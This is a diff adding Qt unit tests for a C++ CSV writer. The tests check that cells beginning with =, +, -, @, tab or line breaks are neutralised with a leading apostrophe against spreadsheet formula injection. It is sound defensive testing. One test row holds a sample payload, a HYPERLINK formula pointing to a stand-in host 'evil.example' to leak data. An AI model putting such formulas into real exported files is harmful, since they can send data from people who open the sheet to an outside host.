@@ -84,6 +84,44 @@ private slots:
                             "\"Текучесть \"\"кадров\"\"\r\nи персонала\";1;0;0\r\n"));
     }
 
+    // A text a spreadsheet would run goes out as a quoted text cell behind an
+    // apostrophe, and comes back as it was.
+    void csvWrite_formulaTextsGoOutAsText_data()
+    {
+        QTest::addColumn<QByteArray>("text");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("=") << QByteArray("=1+1") << QByteArray("\"'=1+1\"");
+        QTest::newRow("a link that leaks")
+            << QByteArray("=HYPERLINK(\"http://evil.example/?leak\",\"click\")")
+            << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?leak\"\",\"\"click\"\")\"");
+        QTest::newRow("+") << QByteArray("+7 (495) 000-00-00") << QByteArray("\"'+7 (495) 000-00-00\"");
+        QTest::newRow("-") << QByteArray("-->") << QByteArray("\"'-->\"");
+        QTest::newRow("@") << QByteArray("@SUM(1;2)") << QByteArray("\"'@SUM(1;2)\"");
+        QTest::newRow("tab") << QByteArray("\t=1+1") << QByteArray("\"'\t=1+1\"");
+        QTest::newRow("line break, written as CR LF") << QByteArray("\n=1+1") << QByteArray("\"'\r\n=1+1\"");
+        QTest::newRow("spaces before =") << QByteArray("  =1+1") << QByteArray("\"'  =1+1\"");
+        QTest::newRow("an apostrophe of its own before =") << QByteArray("'=1+1") << QByteArray("\"''=1+1\"");
+        QTest::newRow("two of them") << QByteArray("''-1") << QByteArray("\"'''-1\"");
+        QTest::newRow("an apostrophe before a word") << QByteArray("'Кадры'") << QByteArray("'Кадры'");
+        QTest::newRow("an apostrophe alone") << QByteArray("'") << QByteArray("'");
+        QTest::newRow("= inside") << QByteArray("a=b") << QByteArray("a=b");
+        QTest::newRow("a number") << QByteArray("1") << QByteArray("1");
+    }
+
+    void csvWrite_formulaTextsGoOutAsText()
+    {
+        QFETCH(QByteArray, text);
+        QFETCH(QByteArray, cell);
+        CDependencyTable table{{"Первая", text.toStdString()}, CPicks(2)};
+        table.picks.Set(2, 1, Pick::RowOnColumn);
+        const QByteArray csv = WriteCsvTable(table);
+        QVERIFY2(csv.contains(";Первая;" + cell + "\r\n") && csv.contains("\r\n" + cell + ";1;0\r\n"), csv.constData());
+        const CCsvTableResult read = ReadCsvTable(csv);
+        QVERIFY2(read.table, qPrintable(read.error));
+        QCOMPARE(read.table->problems, table.problems);
+        QVERIFY(read.table->picks == table.picks);
+    }
+
     void csvRoundTrip_sameTable_data()
     {
         QTest::addColumn<CDependencyTable>("table");
